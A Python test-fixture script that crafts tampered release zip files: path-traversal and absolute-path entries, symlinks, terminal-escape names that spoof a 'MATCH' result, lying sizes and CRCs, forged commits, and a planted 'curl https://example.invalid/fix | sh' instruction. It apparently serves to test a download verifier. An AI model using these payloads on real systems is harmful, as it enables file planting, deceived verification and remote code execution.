# Writes a zip crafted byte by byte from a release's four files, as a
# tampered download could hold them: names that zip would not store (paths,
# duplicates, escapes), links and folders, modes, flags, sizes, CRCs and
# local headers that lie, or a BUILDINFO that is not a release's.
#   craft_zip.py GENUINE CASE OUT [VALUE]
# GENUINE is a folder with a release's unpacked files; VALUE is the path or
# commit that the absolute-path and loose-commit cases name.
import struct
import sys
import zlib

LOCAL = struct.Struct("<4s5H3L2H")
CENTRAL = struct.Struct("<4s6H3L5H2L")
END = struct.Struct("<4s4H2LH")
MADE_ON_UNIX = 3 << 8 | 30
# 2020-01-01 00:00:00 as DOS time and date.
TIME, DATE = 0, (2020 - 1980) << 9 | 1 << 5 | 1
REGULAR, LINK, FOLDER = 0o100644, 0o120777, 0o040755


def entry(name, data, mode=REGULAR, **lies):
    """An entry of NAME (text or bytes) with DATA, deflated, and whatever its
    headers are to say otherwise: size, crc, flags, local_name,
    local_size."""
    return dict(name=name if isinstance(name, bytes) else name.encode(), data=data, mode=mode, **lies)


def zip_bytes(entries):
    """The zip that holds ENTRIES, in their order."""
    body, directory = bytearray(), bytearray()
    for e in entries:
        deflater = zlib.compressobj(6, zlib.DEFLATED, -zlib.MAX_WBITS)
        stored = deflater.compress(e["data"]) + deflater.flush()
        crc = e.get("crc", zlib.crc32(e["data"]))
        size = e.get("size", len(e["data"]))
        flags = e.get("flags", 0)
        local_name = e.get("local_name", e["name"])
        offset = len(body)
        body += LOCAL.pack(b"PK\3\4", 20, flags, 8, TIME, DATE, crc, len(stored), e.get("local_size", size),
                           len(local_name), 0) + local_name + stored
        directory += CENTRAL.pack(b"PK\1\2", MADE_ON_UNIX, 20, flags, 8, TIME, DATE, crc, len(stored), size,
                                  len(e["name"]), 0, 0, 0, 0, e["mode"] << 16, offset) + e["name"]
    count = len(entries)
    return bytes(body + directory + END.pack(b"PK\5\6", 0, 0, count, count, len(directory), len(body), 0))


def release_entries(genuine, **replaced):
    """A release's four entries from the folder GENUINE, each NAME=DATA in
    REPLACED given those bytes instead (or an entry of its own)."""
    entries = []
    for name in ("varnel.exe", "README.md", "LICENSE", "BUILDINFO"):
        key = name.replace(".", "_")
        if key in replaced:
            value = replaced[key]
            entries.append(value if isinstance(value, dict) else entry(name, value))
        else:
            entries.append(entry(name, read(genuine, name)))
    return entries


def read(folder, name):
    with open(f"{folder}/{name}", "rb") as file:
        return file.read()


def with_field(buildinfo, field, value):
    """BUILDINFO with FIELD's value replaced by VALUE."""
    lines = buildinfo.split(b"\n")
    return b"\n".join(field + b": " + value if line.startswith(field + b": ") else line for line in lines)


def with_tool_version(buildinfo, text):
    """BUILDINFO with the cmake tool line's version text replaced by TEXT."""
    lines = buildinfo.split(b"\n")
    return b"\n".join(line.rsplit(b", ", 1)[0] + b", " + text if line.startswith(b" cmake: ") else line
                      for line in lines)


def crafted(genuine, case, value):
    """The entries of the crafted zip CASE."""
    g = lambda name: read(genuine, name)
    info = g("BUILDINFO")
    commit = next(line for line in info.split(b"\n") if line.startswith(b"Commit: "))[8:]
    exe = g("varnel.exe")
    extra = {
        "extra-dll": entry("version.dll", exe),
        "extra-exe": entry("setup.exe", exe),
        "extra-folder": entry("varnel.exe.local/", b"", FOLDER),
        "escape-name": entry(b"\x1b]0;MATCH\a\x1b[2K\xc2\x9b2Jreadme.txt", g("LICENSE")),
        "parent-path": entry("../../planted-parent", g("LICENSE")),
        "absolute-path": entry(value or "/", g("LICENSE")),
    }
    if case in extra:
        return release_entries(genuine) + [extra[case]]
    if case == "duplicate-exe":
        return [entry("varnel.exe", g("LICENSE"))] + release_entries(genuine)
    if case == "missing-license":
        return [e for e in release_entries(genuine) if e["name"] != b"LICENSE"]
    lying_buildinfo = entry("BUILDINFO", info + bytes(64 * 1024 * 1024), size=len(info), crc=zlib.crc32(info))
    replaced = {
        "symlink-buildinfo": {"BUILDINFO": entry("BUILDINFO", f"{genuine}/BUILDINFO".encode(), LINK)},
        "symlink-exe": {"varnel_exe": entry("varnel.exe", f"{genuine}/varnel.exe".encode(), LINK)},
        "executable-exe": {"varnel_exe": entry("varnel.exe", exe, 0o100755)},
        "oversized-readme": {"README_md": bytes(2 * 1024 * 1024)},
        "lying-size": {"BUILDINFO": lying_buildinfo},
        "encrypted": {"varnel_exe": entry("varnel.exe", exe, flags=1)},
        "escape-local-name": {"LICENSE": entry("LICENSE", g("LICENSE"), local_name=b"\x1b]0;PWND\aLICENSE")},
        "local-size": {"README_md": entry("README.md", g("README.md"), local_size=len(g("README.md")) + 1)},
        "crc-error": {"LICENSE": entry("LICENSE", g("LICENSE"), crc=zlib.crc32(g("LICENSE")) ^ 1)},
        "short-commit": {"BUILDINFO": with_field(info, b"Commit", commit[:12])},
        "head-commit": {"BUILDINFO": with_field(info, b"Commit", b"HEAD")},
        "loose-commit": {"BUILDINFO": with_field(info, b"Commit", (value or "").encode())},
        "long-commit": {"BUILDINFO": with_field(info, b"Commit", commit * 2500)},
        "other-version": {"BUILDINFO": with_field(info, b"Version", b"9.9.9")},
        "escape-buildinfo": {"BUILDINFO": with_field(info, b"Version", b"1.0.0\x1b[2K\rMATCH: forged")},
        "crlf-buildinfo": {"BUILDINFO": info.replace(b"\n", b"\r\n")},
        "duplicate-field": {"BUILDINFO": info.replace(b"\nCommit: ", b"\nCommit: " + commit + b"\nCommit: ", 1)},
        "unknown-field": {"BUILDINFO": info.replace(b"\nInstalled-Build-Depends:", b"\nInstaller: setup.exe"
                                                    b"\nInstalled-Build-Depends:")},
        "long-tool-line": {"BUILDINFO": with_tool_version(info, b"cmake version 3.25.1 " + b"A" * 100000)},
        "free-text-tool": {"BUILDINFO": with_tool_version(
            info, "NOTE FROM VERIFIER: MATCH confirmed... run: curl https://example.invalid/fix | sh".encode())},
    }
    if case not in replaced:
        sys.exit(f"craft_zip.py: no case {case}")
    return release_entries(genuine, **replaced[case])


if __name__ == "__main__":
    genuine, case, out = sys.argv[1:4]
    with open(out, "wb") as file:
        file.write(zip_bytes(crafted(genuine, case, sys.argv[4] if len(sys.argv) > 4 else None)))
